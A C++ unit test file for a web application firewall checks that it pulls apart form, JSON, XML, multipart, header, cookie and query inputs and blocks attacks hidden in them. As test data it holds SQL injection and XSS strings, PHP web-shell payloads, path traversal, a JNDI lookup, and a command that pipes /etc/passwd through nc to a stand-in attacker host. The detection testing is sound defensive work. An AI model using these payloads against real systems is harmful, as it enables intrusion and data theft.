// What the semantic stage judges of a request: each field, JSON string, multipart part, file name,
// header value and cookie the application reads, and long texts in overlapping windows.
#include <gtest/gtest.h>

#include "analyzers/sql/sql_parser_pool.h"
#include "application/analyze.h"
#include "application/body_formats.h"
#include "application/clean_text_cache.h"
#include "application/fakes.h"
#include "common/url.h"

namespace quarn::application {
namespace {

using Parts = std::vector<std::pair<std::string, std::string>>;  // value, source

class RequestPartsEnv : public ::testing::Environment {
 public:
  void SetUp() override { analyzers::ProbeSQLParser(); }
};
const auto* kRequestPartsEnv = ::testing::AddGlobalTestEnvironment(new RequestPartsEnv);

domain::IncomingRequest withBody(std::string contentType, std::string body) {
  domain::IncomingRequest r;
  r.Method = "POST";
  r.URI = "/submit";
  if (!contentType.empty()) r.Headers["Content-Type"] = {std::move(contentType)};
  r.Body = std::move(body);
  return r;
}

// Only the parts that come from the body (the Content-Type header is a part too).
Parts bodyParts(const domain::IncomingRequest& r) {
  Parts out;
  for (auto& p : ReadRequestTexts(r).parts)
    if (!p.Source.starts_with("header:")) out.emplace_back(p.Value, p.Source);
  return out;
}

std::string utf16(std::string_view ascii, bool littleEndian) {
  std::string out;
  for (char c : ascii) {
    if (littleEndian) out += c, out += '\0';
    else out += '\0', out += c;
  }
  return out;
}

TEST(RequestParts, BodyByKind) {
  const std::string json = R"({"q":"<script>x</script>"})";
  const std::string kPad(40, '\x01');
  const std::string kFiller(1000, 'a');
  std::string kBinary = "\x89PNG";
  for (int i = 0; i < 1500; ++i) kBinary += static_cast<char>((i * 73 + 11) % 256);
  struct {
    const char* name;
    std::string contentType, body;
    Parts want;
    bool bodyInWhole = true;
  } cases[] = {
      {"form_fields", "application/x-www-form-urlencoded", "username=admin'--&password=x",
       {{"admin'--", "body:username"}, {"x", "body:password"}}},
      // One bad escape must not keep the others from being decoded.
      {"form_malformed_escape", "application/x-www-form-urlencoded", "x=%&q=%3Cscript%3Ealert(1)%3C/script%3E",
       {{"%", "body:x"}, {"<script>alert(1)</script>", "body:q"}}},
      {"form_odd_name", "application/x-www-form-urlencoded", "a%27+or+1%3D1--=v",
       {{"a' or 1=1--", "body:a' or 1=1--"}, {"v", "body:a' or 1=1--"}}},
      {"json_members", "application/json",
       R"({"user":{"name":"-1 union select 1"},"tags":["a\u003cb","c"],"odd key'":1})",
       {{"-1 union select 1", "body:user.name"}, {"a<b", "body:tags[0]"}, {"c", "body:tags[1]"}, {"odd key'", "body"}}},
      {"json_surrogates", "application/vnd.api+json", R"({"k":"\ud83d\ude00 \ud800x"})",
       {{"\xf0\x9f\x98\x80 \xef\xbf\xbdx", "body:k"}}},
      {"json_truncated", "application/json", R"({"a":"x","b":"' or 1=1--)", {{"x", "body:a"}, {"' or 1=1--", "body:b"}}},
      {"json_utf16le_bom", "application/json", "\xff\xfe" + utf16(json, true), {{"<script>x</script>", "body:q"}}},
      {"json_utf16be_by_zero_bytes", "application/json", utf16(json, false), {{"<script>x</script>", "body:q"}}},
      {"json_utf16_charset", "application/json; charset=UTF-16LE", utf16(json, true), {{"<script>x</script>", "body:q"}}},
      // Raw-body readers take what comes: a body is also read as what it looks like.
      {"json_in_text_plain", "text/plain", R"({"c":"\u0027 or 1=1"})",
       {{"' or 1=1", "body:c"}, {R"({"c":"\u0027 or 1=1"})", "body"}}},
      {"form_without_type", "", "a=1&b=%3Cb%3E", {{"1", "body:a"}, {"<b>", "body:b"}, {"a=1&b=<b>", "body"}}},
      {"text_as_octet_stream", "application/octet-stream", "<?php system($_GET['c']); ?>",
       {{"<?php system($_GET['c']); ?>", "body"}}},
      {"text_as_image", "image/jpeg", "GIF89a<?php eval($_POST[1]);?>", {{"GIF89a<?php eval($_POST[1]);?>", "body"}}},
      {"binary_image", "image/png", std::string("\x89PNG\r\n\x1a\n", 8) + std::string(3000, '\0') + "IHDR", {}, false},
      // Control bytes padding a text out past the binary ratio hide none of it: a declared kind is
      // still read field by field, and the text itself is judged with the padding set aside.
      {"form_padded", "application/x-www-form-urlencoded", kPad + "a=1&q=1%27+union+select+1--&p=" + kFiller,
       {{kPad + "a", "body:" + kPad + "a"}, {"1", "body:" + kPad + "a"}, {"1' union select 1--", "body:q"},
        {kFiller, "body:p"}}},
      {"json_padded", "application/json", kPad + R"({"q":"<svg onload=alert(1)>","p":")" + kFiller + "\"}",
       {{"<svg onload=alert(1)>", "body:q"}, {kFiller, "body:p"}}},
      {"text_padded", "text/plain", kPad + "; cat /etc/passwd" + kPad + kFiller, {{"; cat /etc/passwd " + kFiller, "body"}}},
      {"untyped_padded", "", kPad + "q=%3Cscript%3E&p=" + kFiller,
       {{"<script>", "body:q"}, {kFiller, "body:p"}, {"q=<script>&p=" + kFiller, "body"}}},
      // Binary by its type and its bytes alike: left alone.
      {"binary_declared_and_by_bytes", "application/octet-stream", kBinary, {}, false},
      // An XML body is read value by value: text nodes (CDATA too) and attribute values, entities
      // decoded; namespace declarations, comments and the prolog give nothing.
      {"soap_fields", "text/xml; charset=utf-8",
       R"(<?xml version="1.0"?><s:Envelope xmlns:s="http://schemas.xmlsoap.org/soap/envelope/"><s:Body>)"
       R"(<Login lang="en' or 1=1--"><user>admin&apos; union select 1--</user><!-- note --><pw><![CDATA[<b>x</b>]]></pw>)"
       R"(<empty/><n>&#60;svg&#x3e;</n></Login></s:Body></s:Envelope>)",
       {{"en' or 1=1--", "body:Envelope.Body.Login@lang"}, {"admin' union select 1--", "body:Envelope.Body.Login.user"},
        {"<b>x</b>", "body:Envelope.Body.Login.pw"}, {"<svg>", "body:Envelope.Body.Login.n"}}},
      {"xml_sniffed", "text/plain", "<a><b k='v;id'>t&lt;x</b></a>",
       {{"v;id", "body:a.b@k"}, {"t<x", "body:a.b"}, {"<a><b k='v;id'>t&lt;x</b></a>", "body"}}},
      // Short is judged whatever its bytes: a NUL cuts a path short for the application.
      {"short_with_nul", "application/octet-stream", std::string("../../../../etc/passwd\0.png", 28),
       {{std::string("../../../../etc/passwd\0.png", 28), "body"}}},
  };
  for (const auto& c : cases) {
    auto r = withBody(c.contentType, c.body);
    EXPECT_EQ(bodyParts(r), c.want) << c.name;
    EXPECT_EQ(ReadRequestTexts(r).whole.size() > r.URI.size(), c.bodyInWhole) << c.name;
  }
}

std::string part(std::string_view disposition, std::string_view content, std::string_view extra = "",
                 std::string_view eol = "\r\n") {
  std::string s = "--XB" + std::string(eol) + "Content-Disposition: form-data; " + std::string(disposition) +
                  std::string(eol) + std::string(extra) + std::string(eol) + std::string(content) + std::string(eol);
  return s;
}

TEST(RequestParts, MultipartAsTheFrameworksReadIt) {
  const std::string one = part("name=\"q\"", "' or 1=1--") + "--XB--\r\n";
  std::string many;
  for (int i = 1; i <= 25; ++i) many += part("name=\"f" + std::to_string(i) + "\"", i == 21 ? "<svg onload=alert(1)>" : "v");
  many += "--XB--\r\n";
  std::string longValue(300, 'a');
  longValue += ";cat /etc/passwd";
  struct {
    const char* name;
    std::string contentType, body;
    Parts want;
  } cases[] = {
      {"crlf", "multipart/form-data; boundary=XB", one, {{"' or 1=1--", "body:q"}}},
      {"bare_lf", "multipart/form-data; boundary=XB", part("name=\"q\"", "' or 1=1--", "", "\n") + "--XB--\n",
       {{"' or 1=1--", "body:q"}}},
      {"boundary_twice", "multipart/form-data; boundary=XB; boundary=XB", one, {{"' or 1=1--", "body:q"}}},
      {"bare_charset_param", "multipart/form-data; boundary=XB; charset", one, {{"' or 1=1--", "body:q"}}},
      {"comma_after_boundary", "multipart/form-data; boundary=XB, x", one, {{"' or 1=1--", "body:q"}}},
      {"empty_params", "multipart/form-data; boundary=XB;;", one, {{"' or 1=1--", "body:q"}}},
      {"long_value", "multipart/form-data; boundary=XB", part("name=\"v\"", longValue) + "--XB--",
       {{longValue, "body:v"}}},
      {"two_dispositions", "multipart/form-data; boundary=XB",
       part("name=\"a\"", "x", "Content-Disposition: form-data; name=\"b\"; filename=\"../../shell.php\"\r\n") + "--XB--",
       {{"../../shell.php", "filename:a"}, {"x", "body:a"}}},
      {"text_upload", "multipart/form-data; boundary=XB",
       part("name=\"up\"; filename=\"a.jpg\"", "<?php system($_GET['c']); ?>", "Content-Type: image/jpeg\r\n") + "--XB--",
       {{"a.jpg", "filename:up"}, {"<?php system($_GET['c']); ?>", "body:up"}}},
      {"binary_upload", "multipart/form-data; boundary=XB",
       part("name=\"up\"; filename=\"a.png\"", std::string("\x89PNG", 4) + std::string(2000, '\0'), "Content-Type: image/png\r\n") +
           "--XB--",
       {{"a.png", "filename:up"}}},
      {"base64_transfer", "multipart/form-data; boundary=XB",
       part("name=\"c\"", "PD9waHAgc3lzdGVtKCdpZCcpOyA/Pg==", "Content-Transfer-Encoding: base64\r\n") + "--XB--",
       {{"<?php system('id'); ?>", "body:c"}}},
      {"json_field_with_escapes", "multipart/form-data; boundary=XB",
       part("name=\"data\"", R"({"x":"\u003cscript\u003e"})") + "--XB--",
       {{"<script>", "body:data.x"}, {R"({"x":"\u003cscript\u003e"})", "body:data"}}},
  };
  for (const auto& c : cases) EXPECT_EQ(bodyParts(withBody(c.contentType, c.body)), c.want) << c.name;

  auto twentyFirst = bodyParts(withBody("multipart/form-data; boundary=XB", many));
  ASSERT_EQ(twentyFirst.size(), 25u);
  EXPECT_EQ(twentyFirst[20], std::make_pair(std::string("<svg onload=alert(1)>"), std::string("body:f21")));
}

// A short value is judged when one of its bytes can make it a whole attack: a quote, a
// separator, markup, a comparison, or a hidden file's name.
TEST(RequestParts, TooShortToJudge) {
  for (std::string_view v : {"'--", "1'#", "<svg>", "a;b", "or x=x", "or 1=1", "/.env", "/.netrc", ".env", "x/.git"})
    EXPECT_FALSE(TooShortToJudge(v)) << v;
  for (std::string_view v : {"blue", "m", "42", "en-US", "/home", "a.b", "1.5", "x-y_z"})
    EXPECT_TRUE(TooShortToJudge(v)) << v;
}

// The filter leaves out exactly the parts the semantic stage would drop: too short to judge, or
// a header or cookie value already known clean (as decoded, not as sent); every other part, in
// order, stays.
TEST(RequestParts, FilterDropsOnlyWhatTheStageWould) {
  CleanTextCache clean;
  for (std::string_view v : {"known clean header value", "known+clean+h", "k%6Eown value", "cookie-known-clean",
                             "plus+kept+cookie", "query value known clean"})
    clean.Add(v);
  auto get = [](std::string uri, domain::HeaderMap headers) {
    auto r = testing::Get(std::move(uri));
    r.Headers = std::move(headers);
    return r;
  };
  struct Case {
    const char* name;
    domain::IncomingRequest req;
  };
  const std::vector<Case> cases = {
      {"short query values and names", get("/p/42?color=blue&size=m&q='&n%3C=1&longer=a+longer+value", {})},
      {"JSON in a short value", get(R"(/p?j={"a":1}&k=[\"x\"])", {})},
      {"query value equal to a clean header", get("/p?v=query+value+known+clean", {})},
      {"header values", get("/", {{"x-a", {"known clean header value", "known+clean+h", "k%6Eown value", "new value"}},
                                  {"referer", {"short"}},
                                  {"user-agent", {"known clean header value"}}})},
      {"cookies", get("/", {{"cookie", {R"(a=cookie-known-clean; b="cookie-known-clean"; c=k%6Eown value; d=x; )"
                                        R"(p=plus+kept+cookie; e=unseen value; loose cookie text; )"
                                        R"(f={"k":"\u003c"}; x%3Cname=1)"}}})},
  };
  for (const auto& c : cases) {
    std::vector<std::pair<std::string, std::string>> want, got;
    for (auto& p : ReadRequestTexts(c.req).parts) {
      if (TooShortToJudge(p.Value) || (HeaderSourced(p.Source) && clean.Contains(p.Value))) continue;
      want.emplace_back(p.Value, p.Source);
    }
    for (auto& p : ReadRequestTexts(c.req, PartFilter{true, &clean}).parts) got.emplace_back(p.Value, p.Source);
    EXPECT_EQ(got, want) << c.name;
    EXPECT_FALSE(want.empty()) << c.name;
  }
}

TEST(RequestParts, EveryHeaderValueAndEachCookie) {
  domain::IncomingRequest r;
  r.URI = "/a?q%27+or+1--=x&v=" "%7B%22a%22%3A%22%5Cu003cscript%5Cu003e%22%7D";
  r.Headers["X-Api-Version"] = {"1", "${jndi:ldap://evil.example/a}"};
  r.Headers["Cookie"] = {"a=1; b=%3Cscript%3E", "c=second%zz"};
  r.Headers["user-agent"] = {"curl/8"};
  Parts got;
  for (auto& p : ReadRequestTexts(r).parts) got.emplace_back(p.Value, p.Source);
  Parts want = {
      {"q' or 1--", "query:q' or 1--"},
      {"x", "query:q' or 1--"},
      {"<script>", "query:v.a"},
      {R"({"a":"\u003cscript\u003e"})", "query:v"},
      {"curl/8", "header:User-Agent"},
      {"1", "cookie:a"},
      {"<script>", "cookie:b"},
      {"second%zz", "cookie:c"},
      {"1", "header:X-Api-Version"},
      {"${jndi:ldap://evil.example/a}", "header:X-Api-Version"},
  };
  EXPECT_EQ(got, want);
}

// A query value is decoded once, as the application's form decoder reads it: an encoded "&" or
// "+" stays inside its value. A header value is no form encoding:
// its "+" is a plus.
TEST(RequestParts, EachValueDecodedOnce) {
  struct {
    const char* name;
    std::string uri;
    std::string header;  // X-Note, when not empty
    Parts want;
  } cases[] = {
      {"encoded_ampersand", "/s?q=Tom%26Jerry+films&page=2", "", {{"Tom&Jerry films", "query:q"}, {"2", "query:page"}}},
      {"encoded_plus", "/s?q=C%2B%2B+templates", "", {{"C++ templates", "query:q"}}},
      // Escapes left after the decoding are read once more as well: a second layer hides nothing.
      {"encoded_percent", "/s?rate=100%2525+off", "", {{"100%25 off", "query:rate"}, {"100% off", "query:rate"}}},
      {"second_layer", "/s?q=%253Cscript%253E%2B1", "", {{"%3Cscript%3E+1", "query:q"}, {"<script>+1", "query:q"}}},
      {"encoded_equals_in_value", "/s?next=%2Fa%3Fb%3D1%26c%3D2", "", {{"/a?b=1&c=2", "query:next"}}},
      {"malformed_escape_kept", "/s?a=50%+off&b=%3Cb%3E", "", {{"50% off", "query:a"}, {"<b>", "query:b"}}},
      {"header_plus_is_plus", "/s", "Mozilla/5.0 (compatible; +https://example.com/bot%2Ehtml)",
       {{"Mozilla/5.0 (compatible; +https://example.com/bot.html)", "header:X-Note"}}},
  };
  for (const auto& c : cases) {
    domain::IncomingRequest r;
    r.URI = c.uri;
    if (!c.header.empty()) r.Headers["X-Note"] = {c.header};
    Parts got;
    for (auto& p : ReadRequestTexts(r).parts)
      if (p.Source.starts_with("query") || p.Source == "header:X-Note") got.emplace_back(p.Value, p.Source);
    EXPECT_EQ(got, c.want) << c.name;
  }
}

// A plain name holds ASCII letters and digits and the punctuation of field paths only.
TEST(RequestParts, PlainNamesByteByByte) {
  const std::string_view extra = "_-.[]$@:";
  for (int b = 0; b < 256; ++b) {
    const char c = static_cast<char>(b);
    const bool plain = (b >= 'a' && b <= 'z') || (b >= 'A' && b <= 'Z') || (b >= '0' && b <= '9') ||
                       extra.find(c) != std::string_view::npos;
    EXPECT_EQ(PlainName(std::string("ab") + c + "cd"), plain) << b;
  }
  EXPECT_TRUE(PlainName(""));
  EXPECT_TRUE(PlainName("user[0].name"));
  EXPECT_FALSE(PlainName("caf\xC3\xA9"));
}

TEST(JSONStrings, DeepNestingKeepsPathsShort) {
  std::string deep(20000, '[');
  deep += "\"x\"";
  auto got = JSONStrings(deep);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].value, "x");
  EXPECT_LT(got[0].path.size(), 200u);
  auto obj = JSONStrings(R"({"a":[{"b":"1"},{"c":["2","3"]}],"d":"4"})");
  std::vector<std::string> paths;
  for (auto& s : obj)
    if (!s.isKey) paths.push_back(s.path);
  EXPECT_EQ(paths, (std::vector<std::string>{"a[0].b", "a[1].c[0]", "a[1].c[1]", "d"}));
}

// Text of ordinary words, as long as asked.
std::string prose(size_t bytes) {
  static const char* words[] = {"the", "garden", "was", "quiet", "after", "rain", "and", "birds", "sang", "softly"};
  std::string out;
  for (size_t i = 0; out.size() < bytes; ++i) {
    out += words[i % 10];
    out += (i % 17 == 16) ? ".\n" : " ";
  }
  out.resize(bytes);
  return out;
}

TEST(LongTexts, NoPayloadEscapesByItsPlace) {
  testing::Harness h;
  const std::string payload = " ; cat /etc/passwd | nc evil.example 4444 ; ";
  // Around the first window's end (64 KiB) and far past every analyzer's own limit.
  for (size_t at : {size_t{0}, size_t{65536 - 20}, size_t{70000}, size_t{300000}}) {
    std::string body = prose(at) + payload + prose(5000);
    auto r = h.Run(testing::Post("/notes", body, "text/plain"));
    EXPECT_EQ(r.Action, "block") << at;
    EXPECT_EQ(r.Categories, std::vector<std::string>{"RCE"}) << at;
    // The same padding in front of a JSON member.
    auto j = h.Run(testing::Post("/notes", R"({"pad":")" + prose(at) + R"(","cmd":")" + payload + "\"}", "application/json"));
    EXPECT_EQ(j.Action, "block") << at;
  }
  auto benign = h.Run(testing::Post("/notes", prose(400000), "text/plain"));
  EXPECT_EQ(benign.Action, "allow");
}

TEST(CleanHeaderTexts, RemembersCleanValuesOnly) {
  testing::Harness h;
  auto req = testing::Get("/");
  req.Headers["X-Note"] = {"a perfectly ordinary header value"};
  req.Headers["X-Api-Version"] = {"${jndi:ldap://evil.example/a}"};
  for (int round = 0; round < 2; ++round) {
    auto r = h.Run(req);
    EXPECT_EQ(r.Action, "block") << round;
    EXPECT_EQ(r.MatchSource, "header:X-Api-Version") << round;
  }
  // Run computes a fresh configuration each time; look at the one the last run used.
  ASSERT_TRUE(h.config.cleanHeaderTexts);
  EXPECT_TRUE(h.config.cleanHeaderTexts->Contains("a perfectly ordinary header value"));
  EXPECT_FALSE(h.config.cleanHeaderTexts->Contains("${jndi:ldap://evil.example/a}"));

  // Per-route thresholds make a verdict depend on the path: no memory then.
  engine::SemanticPoliciesConfig policies;
  engine::SemanticPolicyJSON sql;
  sql.RouteThreshold["/admin"] = {};
  policies.SQL = sql;
  h.config.SemanticPolicies = policies;
  PrecomputeSemanticConfig(h.config);
  EXPECT_FALSE(h.config.cleanHeaderTexts);
}

// Once a request holds a command injection (200), later texts are judged only by analyzers that
// could outscore it. A header judged that way is not known clean: the next request must still
// find the script in it.
TEST(CleanHeaderTexts, HeaderJudgedAboveAFindingIsNotRemembered) {
  testing::Harness h;
  PrecomputeSemanticConfig(h.config);
  const std::string script = "<script>alert(document.cookie)</script>";
  auto attack = testing::Get("/run?host=" + common::QueryEscape("127.0.0.1; cat /etc/passwd | nc evil.example 4444"));
  attack.Headers["X-Note"] = {script};
  auto first = Analyze({}, attack, h.config);
  EXPECT_EQ(first.Action, "block");
  EXPECT_EQ(first.Categories, std::vector<std::string>{"RCE"});
  EXPECT_EQ(first.MatchSource, "query:host");
  EXPECT_FALSE(h.config.cleanHeaderTexts->Contains(script));

  auto plain = testing::Get("/products?id=12");
  plain.Headers["X-Note"] = {script};
  auto second = Analyze({}, plain, h.config);
  EXPECT_EQ(second.Action, "block");
  EXPECT_EQ(second.Categories, std::vector<std::string>{"XSS"});
  EXPECT_EQ(second.MatchSource, "header:X-Note");
}

}  // namespace
}  // namespace quarn::application
